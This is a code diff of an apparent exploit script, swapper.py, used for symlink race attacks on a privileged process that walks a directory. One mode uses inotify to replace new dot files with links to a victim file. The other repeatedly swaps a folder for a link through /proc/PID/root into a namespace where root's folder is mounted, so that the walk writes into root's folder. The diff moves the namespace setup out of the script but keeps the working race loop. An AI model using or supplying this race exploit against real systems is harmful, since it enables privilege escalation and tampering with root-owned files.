@@ -7,20 +7,19 @@ waits with inotify for each new name in DIRECTORY that starts with a dot,
 moves that file aside and puts a link to VICTIM in its place, as fast as
 it can.
 
-    python3 swapper.py --namespace FOLDER SECRET SECONDS
+    python3 swapper.py --namespace FOLDER TARGET SECONDS
 
-makes a user and mount namespace of its own in which SECRET, a folder of
-root's, is mounted over FOLDER/decoy, one of its own, and swaps
-FOLDER/textfiles, a folder, for a link into that namespace's view of the
-decoy (through /proc/PID/root) and back, over and over: a walk that looks
-at the folder and then enters what is there would write into SECRET.
+swaps FOLDER/textfiles, a folder, for a link to TARGET and back, over and
+over.  TARGET is another mount namespace's view (through /proc/PID/root)
+of FOLDER/decoy, over which a folder of root's is mounted there, as a user
+namespace of the attacker's own would let them do: a walk that looks at
+the folder and then enters what is there would write into root's folder.
 """
 
 import ctypes
 import os
 import select
 import struct
-import subprocess
 import sys
 import time
 
@@ -56,27 +55,16 @@ def main(directory, victim, seconds):
                 pass
 
 
-def namespace(folder, secret, seconds):
-    holder = subprocess.Popen(
-        ["unshare", "--user", "--map-root-user", "--mount", "--propagation", "private",
-         "sh", "-c", 'mount --bind "$0" "$1" && echo ready && exec sleep "$2"',
-         secret, os.path.join(folder, "decoy"), str(seconds)], stdout=subprocess.PIPE)
-    try:
-        if holder.stdout.readline() != b"ready\n":
-            raise OSError("the namespace with the secret folder mounted could not be made")
-        target = f"/proc/{holder.pid}/root{os.path.join(folder, 'decoy')}"
-        textfiles = os.path.join(folder, "textfiles")
-        print("watching", flush=True)
-        deadline = time.monotonic() + seconds
-        while time.monotonic() < deadline:
-            os.rename(textfiles, textfiles + ".real")
-            os.symlink(target, textfiles)
-            time.sleep(0.0005)
-            os.unlink(textfiles)
-            os.rename(textfiles + ".real", textfiles)
-    finally:
-        holder.kill()
-        holder.wait()
+def namespace(folder, target, seconds):
+    textfiles = os.path.join(folder, "textfiles")
+    print("watching", flush=True)
+    deadline = time.monotonic() + seconds
+    while time.monotonic() < deadline:
+        os.rename(textfiles, textfiles + ".real")
+        os.symlink(target, textfiles)
+        time.sleep(0.0005)
+        os.unlink(textfiles)
+        os.rename(textfiles + ".real", textfiles)
 
 
 if __name__ == "__main__":
